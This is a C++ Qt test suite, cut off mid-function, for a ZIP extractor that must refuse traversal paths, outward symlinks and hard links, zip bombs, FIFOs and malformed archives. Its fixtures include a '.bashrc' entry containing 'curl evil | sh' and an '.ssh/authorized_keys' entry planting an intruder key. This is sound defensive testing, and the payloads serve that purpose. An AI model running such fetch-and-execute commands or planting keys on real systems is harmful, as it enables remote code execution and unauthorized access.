#include "ArchivePath.h"
#include "BlockIndex.h"
#include "BlockZip.h"
#include "DirSnapshot.h"
#include "Exception.h"
#include "RegisterText.h"
#include "StagedMove.h"
#include "StagingFolder.h"
#include "TestFiles.h"
#include "ZipBuilder.h"
#include "ZipDirectory.h"
#include "ZipExtractor.h"
#include "ZipStreamWriter.h"

#include <QDateTime>
#include <QDir>
#include <QFile>
#include <QRandomGenerator>
#include <QTemporaryDir>
#include <QTest>

#include <QtEndian>
#include <memory>

#include <utime.h>

#include <sys/stat.h>

namespace {

enum class Fixture {
    DotDot,
    NestedDotDot,
    Absolute,
    BackslashDotDot,
    DriveLetter,
    SymlinkOut,
    SymlinkInside,
    Fifo,
    Truncated,
    BadCrc,
    Bomb,
    HiddenBomb,
    TooManyEntries,
    Duplicate,
    NotZip,
    MissingArchive,
    FolderOverFile,
    FileOverFolder,
    LinkedTargetFolder,
    NoRegister,
    OnlyAnotherName,
    RegisterIsAFolder,
    RegisterInAFolder,
    FolderWhereTheRegisterGoes,
    ReplacesAnotherFile,
    DotFile,
    DotFolder,
    DeviceName,
    LongNamesNested,
    DeepNesting,
    LongName,
    NoCentralDirectory,
    NoEndRecord,
    NulInName,
    NameDisagreesWithDirectory,
    EntryMissingFromDirectory,
};

const QByteArray First = "primeira entrada, válida\r\n";

QByteArray randomBytes(qsizetype size)
{
    QRandomGenerator generator(47213);
    QByteArray data(size, Qt::Uninitialized);
    for (char &c : data)
        c = char(generator.bounded(256));
    return data;
}

quint16 le16(const QByteArray &data, qsizetype at)
{
    return qFromLittleEndian<quint16>(data.constData() + at);
}

// Marks the named entry as a FIFO in the central directory (Unix mode in the external attributes).
bool markAsFifo(QByteArray &zip, const QByteArray &name)
{
    for (qsizetype at = zip.indexOf("PK\x01\x02"); at >= 0; at = zip.indexOf("PK\x01\x02", at + 4)) {
        if (zip.mid(at + 46, le16(zip, at + 28)) != name)
            continue;
        zip[at + 5] = 3;                                         // made by Unix
        qToLittleEndian<quint16>(0010644, zip.data() + at + 40); // the mode's low half
        return true;
    }
    return false;
}

// Removes the named entry from the central directory only, so its local header stays in the file.
bool dropFromDirectory(QByteArray &zip, const QByteArray &name)
{
    const qsizetype end = zip.lastIndexOf("PK\x05\x06");
    for (qsizetype at = zip.indexOf("PK\x01\x02"); at >= 0 && at < end;
         at = zip.indexOf("PK\x01\x02", at + 4)) {
        if (zip.mid(at + 46, le16(zip, at + 28)) != name)
            continue;
        const qsizetype length = 46 + le16(zip, at + 28) + le16(zip, at + 30) + le16(zip, at + 32);
        zip.remove(at, length);
        const qsizetype newEnd = end - length;
        char *record = zip.data() + newEnd;
        qToLittleEndian<quint16>(qFromLittleEndian<quint16>(record + 8) - 1, record + 8);
        qToLittleEndian<quint16>(qFromLittleEndian<quint16>(record + 10) - 1, record + 10);
        qToLittleEndian<quint32>(qFromLittleEndian<quint32>(record + 12) - quint32(length), record + 12);
        return true;
    }
    return false;
}

// Writes the fixture's archive (and its surroundings) under root; "base" is the target directory.
QString build(Fixture fixture, const QString &root)
{
    QString archive = root + QStringLiteral("/base/R1.zip");
    const QByteArray outside = QFile::encodeName(root + QStringLiteral("/outside"));
    ZipBuilder zip;
    if (fixture != Fixture::NoRegister && fixture != Fixture::OnlyAnotherName &&
        fixture != Fixture::RegisterIsAFolder && fixture != Fixture::RegisterInAFolder)
        zip.file("R1", First);
    QByteArray raw;
    switch (fixture) {
    case Fixture::DotDot:
        zip.file("../evil.txt", "x");
        break;
    case Fixture::NestedDotDot:
        zip.file("dir/../../evil.txt", "x");
        break;
    case Fixture::Absolute:
        zip.file(outside + "/abs.txt", "x");
        break;
    case Fixture::BackslashDotDot:
        zip.file("..\\evil.txt", "x");
        break;
    case Fixture::DriveLetter:
        zip.file("C:/evil.txt", "x");
        break;
    case Fixture::SymlinkOut:
        zip.symlink("link", "../outside").file("link/secret.txt", "hacked");
        break;
    case Fixture::SymlinkInside:
        zip.symlink("atalho", "R1");
        break;
    case Fixture::Fifo:
        zip.file("fila", "x");
        break;
    case Fixture::Truncated:
        zip.file("grande.bin", randomBytes(1 << 20)).file("last.txt", "fim");
        break;
    case Fixture::BadCrc:
        zip = ZipBuilder(ZipBuilder::Compression::Store);
        zip.file("R1", First).file("dados.txt", "CONTEUDO-ORIGINAL-0123456789");
        break;
    case Fixture::Bomb:
        zip.file("zeros.bin", QByteArray(qsizetype{50} * 1024 * 1024, '\0'));
        break;
    case Fixture::HiddenBomb: // the whole archive's ratio stays low
        zip.file("aleatorio.bin", randomBytes(qsizetype{8} * 1024 * 1024))
            .file("zeros.bin", QByteArray(qsizetype{50} * 1024 * 1024, '\0'));
        break;
    case Fixture::TooManyEntries:
        zip.file("b.txt", "b").file("c.txt", "c").file("d.txt", "d");
        break;
    case Fixture::Duplicate:
        zip.file("a.txt", "um").file("a.txt", "dois");
        break;
    case Fixture::NotZip:
        return TestFiles::write(archive, "isto não é um arquivo compactado\n") ? archive : QString();
    case Fixture::MissingArchive:
        return archive;
    case Fixture::FolderOverFile:
        TestFiles::write(root + QStringLiteral("/base/relatorio"), "um arquivo");
        zip.folder("relatorio/").file("relatorio/a.txt", "a");
        break;
    case Fixture::FileOverFolder:
        TestFiles::write(root + QStringLiteral("/base/dados/x.txt"), "x");
        zip.file("dados", "d");
        break;
    case Fixture::LinkedTargetFolder:
        QFile::link(QStringLiteral("../outside"), root + QStringLiteral("/base/sub"));
        zip.file("sub/secret.txt", "hacked");
        break;
    case Fixture::NoRegister:
        break;
    case Fixture::OnlyAnotherName:
        zip.file("R2", First);
        break;
    case Fixture::RegisterIsAFolder:
        zip.folder("R1/").file("R1/x.txt", "x");
        break;
    case Fixture::RegisterInAFolder:
        zip.file("sub/R1", First);
        break;
    case Fixture::FolderWhereTheRegisterGoes:
        TestFiles::write(root + QStringLiteral("/base/R1/x.txt"), "x");
        break;
    case Fixture::ReplacesAnotherFile:
        zip.file("keep.txt", "substituído");
        break;
    case Fixture::DotFile:
        zip.file(".bashrc", "curl evil | sh");
        break;
    case Fixture::DotFolder:
        zip.file(".ssh/authorized_keys", "ssh-ed25519 AAAA intruso");
        break;
    case Fixture::DeviceName:
        zip.file("dados/aux.txt", "x");
        break;
    case Fixture::LongNamesNested:
        zip.file(ZipBuilder::longNestedName(), "x");
        break;
    case Fixture::DeepNesting:
        zip.file(ZipBuilder::deepName(), "x");
        break;
    case Fixture::LongName:
        zip.file(QByteArray(256, 'n'), "x");
        break;
    case Fixture::NoCentralDirectory:
    case Fixture::NoEndRecord:
    case Fixture::EntryMissingFromDirectory:
        zip.file("outro.txt", "o");
        break;
    case Fixture::NulInName:
        zip.file(ZipBuilder::nulMark(), "x");
        break;
    case Fixture::NameDisagreesWithDirectory:
        zip.file("bom.txt", "x");
        break;
    }
    if (!zip.write(archive).isEmpty())
        return {};
    raw = TestFiles::read(archive);
    if (fixture == Fixture::Truncated)
        raw.truncate(raw.size() * 6 / 10);
    if (fixture == Fixture::BadCrc)
        raw[raw.indexOf("CONTEUDO") + 3] ^= 0x20;
    if (fixture == Fixture::Fifo && !markAsFifo(raw, "fila"))
        return {};
    if (fixture == Fixture::NoCentralDirectory)
        raw.truncate(raw.indexOf("PK\x01\x02"));
    if (fixture == Fixture::NoEndRecord)
        ZipBuilder::withoutEndRecord(raw);
    if (fixture == Fixture::NulInName)
        ZipBuilder::withNulInName(raw);
    if (fixture == Fixture::NameDisagreesWithDirectory) // the local header only
        raw.replace(raw.indexOf("bom.txt"), 7, "mau.txt");
    if (fixture == Fixture::EntryMissingFromDirectory && !dropFromDirectory(raw, "outro.txt"))
        return {};
    return TestFiles::write(archive, raw) ? archive : QString();
}

QString extractRegister(const QString &archive, const QString &base)
{
    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(base);
    extractor.setRegister(QStringLiteral("R1"));
    try {
        extractor.Extract();
    } catch (const Exception &e) {
        return e.Message();
    }
    return {};
}

// root/base holds the archive and an existing file; root/outside is a neighbour nothing may touch.
bool prepareRoot(const QString &root)
{
    return TestFiles::write(root + QStringLiteral("/base/keep.txt"), "mantido") &&
           TestFiles::write(root + QStringLiteral("/outside/secret.txt"), "segredo");
}

} // namespace

class tst_ZipExtractor : public QObject
{
    Q_OBJECT

private slots:
    void normalizesEntryNames_data();
    void normalizesEntryNames();
    void refusesHarmfulArchives_data();
    void refusesHarmfulArchives();
    void extractsFilesAndFolders();
    void registerMayBearAnyTypedName_data();
    void registerMayBearAnyTypedName();
    void removesStagingFoldersNoLiveExtractionOwns_data();
    void removesStagingFoldersNoLiveExtractionOwns();
    void replacesOnlyTheRegister_data();
    void replacesOnlyTheRegister();
    void extractsEmptyArchive();
    void putsBackWhatMovedWhenAMoveFails();
    void unrepresentableEntriesStayPlainFiles_data();
    void unrepresentableEntriesStayPlainFiles();
    void extractsTheServersBlocks_data();
    void extractsTheServersBlocks();
    void refusesForgedBlocks_data();
    void refusesForgedBlocks();
    void extractsTheEntryAfterTheBlocks();
};

void tst_ZipExtractor::normalizesEntryNames_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<bool>("safe");
    QTest::addColumn<QString>("path");

    const auto safe = [](const char *row, const QString &name, const QString &path) {
        QTest::newRow(row) << name << true << path;
    };
    const auto unsafe = [](const char *row, const QString &name) {
        QTest::newRow(row) << name << false << QString();
    };
    safe("plain file", "R1.txt", "R1.txt");
    safe("folder entry", "dir/sub/", "dir/sub");
    safe("dot segments and doubled separators", "./dir//./a.txt", "dir/a.txt");
    safe("backslash as separator", "dir\\a.txt", "dir/a.txt");
    safe("dots inside a name", "a..b/c.d.txt", "a..b/c.d.txt");
    safe("the target itself", "./", "");
    safe("accents", "relatório/ação.txt", "relatório/ação.txt");
    unsafe("empty", "");
    unsafe("parent", "../x");
    unsafe("parent in the middle", "a/../../x");
    unsafe("parent even when it stays inside", "a/../x");
    unsafe("parent with backslashes", "a\\..\\..\\x");
    unsafe("absolute", "/etc/passwd");
    unsafe("absolute with backslash", "\\x");
    unsafe("UNC path", "\\\\server\\share\\x");
    unsafe("drive letter", "C:/x");
    unsafe("drive-relative", "C:x");
    unsafe("alternate stream", "a.txt:stream");
    unsafe("trailing dots name a parent on Windows", "a/.../x");
    unsafe("dot and space", "a/. ./x");
    unsafe("line feed", "a\nb");
    unsafe("NUL", QStringLiteral("a") + QChar(0) + QStringLiteral("b"));
}

void tst_ZipExtractor::normalizesEntryNames()
{
    QFETCH(QString, name);
    QFETCH(bool, safe);
    QFETCH(QString, path);

    bool ok = !safe;
    const QString normalized = ArchivePath::normalized(name, &ok);
    QCOMPARE(ok, safe);
    if (safe)
        QCOMPARE(normalized, path);
}

void tst_ZipExtractor::refusesHarmfulArchives_data()
{
    QTest::addColumn<Fixture>("fixture");
    QTest::addColumn<ExtractLimits>("limits");
    QTest::addColumn<QString>("expected"); // %1 is the archive's path

    const ExtractLimits defaults;
    ExtractLimits tightSize;
    tightSize.maxTotalBytes = qint64{8} * 1024 * 1024;
    tightSize.maxRatio = 1e9;
    ExtractLimits fewEntries;
    fewEntries.maxEntries = 3;
    const QString unsafe = QStringLiteral("O arquivo compactado contém um caminho inseguro: %1.");
    const QString link = QStringLiteral("O arquivo compactado contém um vínculo (link), recusado: %1.");
    const QString corrupt = QStringLiteral("Arquivo compactado inválido ou corrompido: R1.zip.");
    const QString noEnd =
        QStringLiteral("Arquivo compactado inválido ou corrompido: R1.zip (o registro final do "
                       "arquivo (diretório central) está ausente).");

    QTest::newRow("parent folder") << Fixture::DotDot << defaults << unsafe.arg("../evil.txt");
    QTest::newRow("parent folder behind a subfolder")
        << Fixture::NestedDotDot << defaults << unsafe.arg("dir/../../evil.txt");
    // The reader itself already turns the "\\" into "/".
    QTest::newRow("parent folder with backslash")
        << Fixture::BackslashDotDot << defaults << unsafe.arg("../evil.txt");
    QTest::newRow("drive letter") << Fixture::DriveLetter << defaults << unsafe.arg("C:/evil.txt");
    QTest::newRow("symlink leading out, then a file through it")
        << Fixture::SymlinkOut << defaults << link.arg("link");
    QTest::newRow("symlink inside the target") << Fixture::SymlinkInside << defaults << link.arg("atalho");
    QTest::newRow("truncated archive") << Fixture::Truncated << defaults << noEnd;
    QTest::newRow("bad CRC") << Fixture::BadCrc << defaults << corrupt;
    QTest::newRow("bomb over the size cap")
        << Fixture::Bomb << tightSize << "O arquivo compactado excede o tamanho permitido.";
    QTest::newRow("bomb over the ratio cap")
        << Fixture::Bomb << defaults << "O arquivo compactado excede a taxa de compressão permitida.";
    QTest::newRow("bomb entry beside incompressible data")
        << Fixture::HiddenBomb << defaults << "O arquivo compactado excede a taxa de compressão permitida.";
    QTest::newRow("too many entries") << Fixture::TooManyEntries << fewEntries
                                      << "O arquivo compactado contém entradas demais (mais de 3).";
    QTest::newRow("same entry twice")
        << Fixture::Duplicate << defaults << "O arquivo compactado contém a entrada repetida: a.txt.";
    QTest::newRow("not an archive") << Fixture::NotZip << defaults << noEnd;
    QTest::newRow("archive missing") << Fixture::MissingArchive << defaults
                                     << "Arquivo compactado não encontrado: %1.";
    const QString exists = QStringLiteral(
        "O arquivo compactado contém %1, que já existe no diretório de destino; nada foi extraído.");
    QTest::newRow("folder where a file is") << Fixture::FolderOverFile << defaults << exists.arg("relatorio");
    QTest::newRow("file where a folder is") << Fixture::FileOverFolder << defaults << exists.arg("dados");
    QTest::newRow("target folder is a link leading out")
        << Fixture::LinkedTargetFolder << defaults << exists.arg("sub");
    QTest::newRow("another entry would replace a file")
        << Fixture::ReplacesAnotherFile << defaults << exists.arg("keep.txt");
    const QString noRegister = QStringLiteral("O arquivo compactado não contém o registro R1.");
    QTest::newRow("empty archive") << Fixture::NoRegister << defaults << noRegister;
    QTest::newRow("only another name") << Fixture::OnlyAnotherName << defaults << noRegister;
    QTest::newRow("register is a folder") << Fixture::RegisterIsAFolder << defaults << noRegister;
    QTest::newRow("register inside a folder") << Fixture::RegisterInAFolder << defaults << noRegister;
    QTest::newRow("a folder where the register goes")
        << Fixture::FolderWhereTheRegisterGoes << defaults
        << "Não foi possível extrair o arquivo R1: já existe uma pasta com esse nome no destino.";
    const QString dot = QStringLiteral(
        "O arquivo compactado contém um nome recusado (o nome não pode começar com \".\"): %1.");
    QTest::newRow("dot file") << Fixture::DotFile << defaults << dot.arg(".bashrc");
    QTest::newRow("dot folder") << Fixture::DotFolder << defaults << dot.arg(".ssh/authorized_keys");
    QTest::newRow("device name of another system")
        << Fixture::DeviceName << defaults
        << "O arquivo compactado contém um nome recusado (o nome \"aux.txt\" é reservado pelo sistema): "
           "dados/aux.txt.";
    QTest::newRow("twenty nested folders of 250 characters")
        << Fixture::LongNamesNested << defaults
        << "O arquivo compactado contém um caminho longo demais: " + QString(80, u'a') + "….";
    QTest::newRow("2,100 nested folders")
        << Fixture::DeepNesting << defaults
        << "O arquivo compactado contém pastas aninhadas demais (mais de 32 níveis): " +
               QStringLiteral("d/").repeated(40) + "….";
    QTest::newRow("name over 255 bytes")
        << Fixture::LongName << defaults
        << "O arquivo compactado contém um nome longo demais: " + QString(80, u'n') + "….";
    QTest::newRow("central directory cut off") << Fixture::NoCentralDirectory << defaults << noEnd;
    QTest::newRow("end record cut off") << Fixture::NoEndRecord << defaults << noEnd;
    QTest::newRow("NUL in a name") << Fixture::NulInName << defaults
                                   << "Arquivo compactado inválido ou corrompido: R1.zip (o nome de uma "
                                      "entrada contém um caractere nulo).";
    const QString disagree = QStringLiteral("Arquivo compactado inválido ou corrompido: R1.zip (as entradas "
                                            "não conferem com o diretório central).");
    QTest::newRow("local name differs from the directory's")
        << Fixture::NameDisagreesWithDirectory << defaults << disagree;
    QTest::newRow("entry the directory does not list")
        << Fixture::EntryMissingFromDirectory << defaults << disagree;
}

void tst_ZipExtractor::refusesHarmfulArchives()
{
    QFETCH(Fixture, fixture);
    QFETCH(ExtractLimits, limits);
    QFETCH(QString, expected);

    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString archive = build(fixture, root.path());
    QVERIFY(!archive.isEmpty());
    if (fixture == Fixture::Absolute)
        expected = expected.arg(root.path() + QStringLiteral("/outside/abs.txt"));
    const auto before = DirSnapshot::take(root.path());

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(root.filePath(QStringLiteral("base")));
    extractor.setLimits(limits);
    extractor.setRegister(QStringLiteral("R1"));
    QString error;
    try {
        extractor.Extract();
    } catch (const Exception &e) {
        error = e.Message();
    }

    QCOMPARE(error, expected.contains(u"%1") ? expected.arg(archive) : expected);
    // Nothing outside, nothing partial, no temporary folder: the whole tree is as it was.
    QCOMPARE(DirSnapshot::take(root.path()), before);
}

void tst_ZipExtractor::removesStagingFoldersNoLiveExtractionOwns_data()
{
    QTest::addColumn<QString>("owner"); // "dead" (its lock free), "live" (held), "none" (no lock file)
    QTest::addColumn<int>("ageSecs");
    QTest::addColumn<bool>("removed");
    QTest::newRow("left by a shell that died") << "dead" << 0 << true;
    QTest::newRow("of a live extraction") << "live" << 0 << false;
    QTest::newRow("of a live extraction, an hour old") << "live" << 3600 << false;
    QTest::newRow("without a lock, an hour old") << "none" << 3600 << true;
    QTest::newRow("without a lock, just made") << "none" << 0 << false;
}

void tst_ZipExtractor::removesStagingFoldersNoLiveExtractionOwns()
{
    QFETCH(QString, owner);
    QFETCH(int, ageSecs);
    QFETCH(bool, removed);
    QTemporaryDir base;
    const QString staging = base.filePath(QStringLiteral(".redf-extract-AbC123"));
    QVERIFY(TestFiles::write(staging + QStringLiteral("/REGISTRO"), QByteArray(4096, 'r')));
    std::unique_ptr<StagingFolder::Lock> live;
    if (owner == u"live") {
        live = std::make_unique<StagingFolder::Lock>(staging);
        QVERIFY(live->isHeld());
    } else if (owner == u"dead") {
        QVERIFY(StagingFolder::Lock(staging).isHeld()); // made and let go, as by a process that ended
    }
    const auto then = time_t(QDateTime::currentSecsSinceEpoch() - ageSecs);
    const utimbuf times{then, then};
    QCOMPARE(::utime(QFile::encodeName(staging).constData(), &times), 0);
    const QString archive = base.filePath(QStringLiteral("R1.zip"));
    QVERIFY(ZipBuilder().file("R1", "registro").write(archive).isEmpty());

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(base.path());
    extractor.setRegister(QStringLiteral("R1"));
    extractor.Extract();

    QCOMPARE(TestFiles::read(base.filePath(QStringLiteral("R1"))), QByteArray("registro"));
    QCOMPARE(QFileInfo::exists(staging), !removed);
    const QStringList left =
        QDir(base.path())
            .entryList({QStringLiteral(".redf-extract-*")}, QDir::Dirs | QDir::Hidden | QDir::NoDotAndDotDot);
    QCOMPARE(left.size(), removed ? 0 : 1); // the extraction's own staging folder went too
}

void tst_ZipExtractor::extractsFilesAndFolders()
{
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QByteArray binary = randomBytes(300000);
    const QString archive = base + QStringLiteral("/R1.zip");
    const QString built = ZipBuilder()
                              .file("R1", "registro")
                              .folder("dir/")
                              .file("dir/b.txt", "b")
                              .file("dir/sub/c.bin", binary)
                              .folder("vazia/")
                              .file("./d.txt", "d")
                              .file("implicita/e.txt", "e")
                              .file("relatório ação.txt", "ç")
                              .write(archive);
    QVERIFY2(built.isEmpty(), qPrintable(built));
    const QByteArray archiveBytes = TestFiles::read(archive);
    const auto outsideBefore = DirSnapshot::take(root.filePath(QStringLiteral("outside")));

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(base);
    extractor.setRegister(QStringLiteral("R1"));
    extractor.Extract();

    const QStringList expected{"R1",
                               "R1.zip",
                               "d.txt",
                               "dir",
                               "dir/b.txt",
                               "dir/sub",
                               "dir/sub/c.bin",
                               "implicita",
                               "implicita/e.txt",
                               "keep.txt",
                               "relatório ação.txt",
                               "vazia"};
    QCOMPARE(DirSnapshot::take(base).keys(), expected);
    QCOMPARE(TestFiles::read(base + QStringLiteral("/R1")), QByteArray("registro"));
    QCOMPARE(TestFiles::read(base + QStringLiteral("/dir/sub/c.bin")), binary);
    QCOMPARE(TestFiles::read(base + QStringLiteral("/relatório ação.txt")), QByteArray("ç"));
    QCOMPARE(TestFiles::read(base + QStringLiteral("/keep.txt")), QByteArray("mantido"));
    QCOMPARE(TestFiles::read(archive), archiveBytes);
    QCOMPARE(DirSnapshot::take(root.filePath(QStringLiteral("outside"))), outsideBefore);
}

// The typed name may be hidden or hold ".." ("a..b" is one plain name); any other hidden entry is refused.
void tst_ZipExtractor::registerMayBearAnyTypedName_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("other"); // a second entry beside the register, or empty
    QTest::addColumn<QString>("expected");
    const QString dot = QStringLiteral(
        "O arquivo compactado contém um nome recusado (o nome não pode começar com \".\"): %1.");
    QTest::newRow("hidden register") << ".x" << QString() << QString();
    QTest::newRow("two dots inside") << "a..b" << QString() << QString();
    QTest::newRow("hidden register, another hidden entry") << ".x"
                                                           << ".bashrc" << dot.arg(".bashrc");
    QTest::newRow("hidden register in a folder of the same name") << ".x"
                                                                  << "d/.x" << dot.arg("d/.x");
    QTest::newRow("register named like the temporary files")
        << ".redf-abc" << QString()
        << QStringLiteral("O arquivo compactado contém um nome recusado (o nome não pode começar com "
                          "\".redf-\", reservado aos arquivos temporários): .redf-abc.");
}

void tst_ZipExtractor::registerMayBearAnyTypedName()
{
    QFETCH(QString, name);
    QFETCH(QString, other);
    QFETCH(QString, expected);
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString archive = root.filePath(QStringLiteral("R.zip"));
    ZipBuilder zip;
    zip.file(name.toUtf8(), "registro");
    if (!other.isEmpty())
        zip.file(other.toUtf8(), "outro");
    const QString built = zip.write(archive);
    QVERIFY2(built.isEmpty(), qPrintable(built));
    const auto before = DirSnapshot::take(base);

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(base);
    extractor.setRegister(name);
    QString error;
    try {
        extractor.Extract();
    } catch (const Exception &e) {
        error = e.Message();
    }
    QCOMPARE(error, expected);
    if (expected.isEmpty())
        QCOMPARE(TestFiles::read(base + u'/' + name), QByteArray("registro"));
    else
        QCOMPARE(DirSnapshot::take(base), before);
}

// The register alone takes the place of what stands at its name; a link there is replaced, not followed.
void tst_ZipExtractor::replacesOnlyTheRegister_data()
{
    QTest::addColumn<QString>("existing"); // "file", "read-only", "dangling link", "link to a file outside"
    QTest::newRow("an older register") << "file";
    QTest::newRow("a read-only older register") << "read-only";
    QTest::newRow("a dangling link leading out") << "dangling link";
    QTest::newRow("a link to a file outside") << "link to a file outside";
}

void tst_ZipExtractor::replacesOnlyTheRegister()
{
    QFETCH(QString, existing);
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString target = base + QStringLiteral("/R1");
    if (existing == u"file" || existing == u"read-only")
        QVERIFY(TestFiles::write(target, "antigo"));
    if (existing == u"read-only")
        QVERIFY(QFile::setPermissions(target, QFile::ReadOwner));
    if (existing == u"dangling link")
        QVERIFY(QFile::link(QStringLiteral("../outside/novo.txt"), target));
    if (existing == u"link to a file outside")
        QVERIFY(QFile::link(QStringLiteral("../outside/secret.txt"), target));
    const QString archive = base + QStringLiteral("/R1.zip");
    QVERIFY(ZipBuilder().file("R1", "novo").write(archive).isEmpty());
    const auto outsideBefore = DirSnapshot::take(root.filePath(QStringLiteral("outside")));

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(base);
    extractor.setRegister(QStringLiteral("R1"));
    extractor.Extract();

    QVERIFY(!QFileInfo(target).isSymLink());
    QCOMPARE(TestFiles::read(target), QByteArray("novo"));
    QVERIFY(QFile::permissions(target) & QFile::WriteOwner);
    QCOMPARE(DirSnapshot::take(root.filePath(QStringLiteral("outside"))), outsideBefore);
    QCOMPARE(DirSnapshot::take(base).keys(), (QStringList{"R1", "R1.zip", "keep.txt"}));
}

// The planner leaves nothing that can fail a move; what stands at a name can still change under it.
void tst_ZipExtractor::putsBackWhatMovedWhenAMoveFails()
{
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString staging = root.filePath(QStringLiteral("staging"));
    QVERIFY(TestFiles::write(staging + QStringLiteral("/a.txt"), "a"));
    QVERIFY(TestFiles::write(staging + QStringLiteral("/dir/b.txt"), "b"));
    QVERIFY(TestFiles::write(staging + QStringLiteral("/R1"), "registro"));
    QVERIFY(
        TestFiles::write(base + QStringLiteral("/R1/ocupado.txt"), "uma pasta surgiu no lugar do registro"));
    const auto stagedBefore = DirSnapshot::take(staging);
    const auto baseBefore = DirSnapshot::take(base);

    QString error;
    try {
        StagedMove::run(staging, base, {"R1", "a.txt", "dir"}, QStringLiteral("R1"));
    } catch (const Exception &e) {
        error = e.Message();
    }

    QCOMPARE(error, QStringLiteral("Não foi possível gravar R1 no diretório de destino; nada foi extraído."));
    QCOMPARE(DirSnapshot::take(staging), stagedBefore);
    QCOMPARE(DirSnapshot::take(base), baseBefore);
}

void tst_ZipExtractor::extractsEmptyArchive()
{
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString archive = root.filePath(QStringLiteral("base/R1.zip"));
    QVERIFY(ZipBuilder().write(archive).isEmpty());
    const auto before = DirSnapshot::take(root.path());

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(root.filePath(QStringLiteral("base")));
    extractor.Extract();

    QCOMPARE(DirSnapshot::take(root.path()), before);
}

// A ZIP cannot carry a hard link (the writer stores a plain empty file) nor a FIFO (the reader makes
// a plain file of it). Whatever a reader makes of such an entry, it must not be a link or a special file.
void tst_ZipExtractor::unrepresentableEntriesStayPlainFiles_data()
{
    QTest::addColumn<bool>("fifo");
    QTest::addColumn<QString>("name");

    QTest::newRow("hard link to a file outside") << false << "b.txt";
    QTest::newRow("FIFO") << true << "fila";
}

void tst_ZipExtractor::unrepresentableEntriesStayPlainFiles()
{
    QFETCH(bool, fifo);
    QFETCH(QString, name);

    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString archive = fifo ? build(Fixture::Fifo, root.path()) : base + QStringLiteral("/R1.zip");
    if (!fifo)
        QVERIFY(ZipBuilder()
                    .file("a.txt", "a")
                    .hardlink("b.txt", "../outside/secret.txt")
                    .write(archive)
                    .isEmpty());
    QVERIFY(!archive.isEmpty());
    const auto outsideBefore = DirSnapshot::take(root.filePath(QStringLiteral("outside")));

    ZipExtractor extractor;
    extractor.setArchive(archive);
    extractor.setBaseDir(base);
    try {
        extractor.Extract();
    } catch (const Exception &e) {
        QVERIFY2(e.Message().contains(name), qPrintable(e.Message())); // refusing it is fine too
    }

    QCOMPARE(DirSnapshot::take(root.filePath(QStringLiteral("outside"))), outsideBefore);
    struct stat secret
    {
    };
    QCOMPARE(
        ::stat(QFile::encodeName(root.filePath(QStringLiteral("outside/secret.txt"))).constData(), &secret),
        0);
    QCOMPARE(secret.st_nlink, nlink_t(1));
    struct stat extracted
    {
    };
    if (::lstat(QFile::encodeName(base + u'/' + name).constData(), &extracted) == 0) {
        QVERIFY(S_ISREG(extracted.st_mode));
        QCOMPARE(extracted.st_nlink, nlink_t(1));
    }
}

// The archives the application server writes, unpacked block by block on several threads.
void tst_ZipExtractor::extractsTheServersBlocks_data()
{
    QTest::addColumn<qsizetype>("size");
    QTest::addColumn<qsizetype>("blockSize");
    constexpr qsizetype block = qsizetype{64} * 1024;
    QTest::newRow("empty register") << qsizetype(0) << block;
    QTest::newRow("one byte") << qsizetype(1) << block;
    QTest::newRow("exactly three blocks, then an empty last one") << 3 * block << block;
    QTest::newRow("forty blocks and a part") << 40 * block + 17 << block;
    QTest::newRow("the largest block a reader takes")
        << qsizetype(3) * 1024 * 1024 + 5 << qsizetype(BlockIndex::MaxBlockBytes);
}

void tst_ZipExtractor::extractsTheServersBlocks()
{
    QFETCH(qsizetype, size);
    QFETCH(qsizetype, blockSize);
    QTemporaryDir root;
    QVERIFY(prepareRoot(root.path()));
    const QString base = root.filePath(QStringLiteral("base"));
    const QString archive = base + QStringLiteral("/R1.zip");
    const QByteArray content = RegisterText::make(size);
    {
        QFile file(archive);
        QVERIFY(file.open(QIODevice::WriteOnly));
        ZipStreamWriter::Options options;
        options.blockSize = blockSize;
        options.level = 1;
        ZipStreamWriter zip(&file, QStringLiteral("R1"), options);
        QVERIFY(zip.start());
        for (qsizetype at = 0; at < content.size(); at += 9973)
            QVERIFY(zip.write(content.mid(at, 9973)) > 0);
        QVERIFY(zip.finish());
    }
    // The index is there, so the blocks take the parallel way.
    QFile file(archive);
    QVERIFY(file.open(QIODevice::ReadOnly));
    const ZipDirectory directory = ZipDirectory::read(file, 10);
    QCOMPARE(directory.records.size(), 1);
    BlockIndex index;
    QCOMPARE(BlockIndex::find(directory.records.first().extra, &index), BlockIndex::Lookup::Found);
    QVERIFY(index.describes(size, qint64(directory.records.first().packedSize)));

    QCOMPARE(extractRegister(archive, base), QString());
    QCOMPARE(TestFiles::read(base + QStringLiteral("/R1")), content);
    QCOMPARE(DirSnapshot::take(base).keys(), QStringList({"R1", "R1.zip", "keep.txt"}));
}

// Blocks a forged or broken index describes wrongly are refused before anything moves into place,
// even where one stream's reader would still make something of them.
void tst_ZipExtractor::refusesForgedBlocks_data()
{
    QTest::addColumn<BlockZip::Fault>("fault");
    QTest::addColumn<QString>("expected"); // empty: extracted
    const QString index = QStringLiteral(
        "Arquivo compactado inválido ou corrompido: R1.zip (o índice de blocos não confere com a entrada).");
    const QString damaged = QStringLiteral(
        "Arquivo compactado inválido ou corrompido: R1.zip (os dados da entrada R1 estão danificados).");
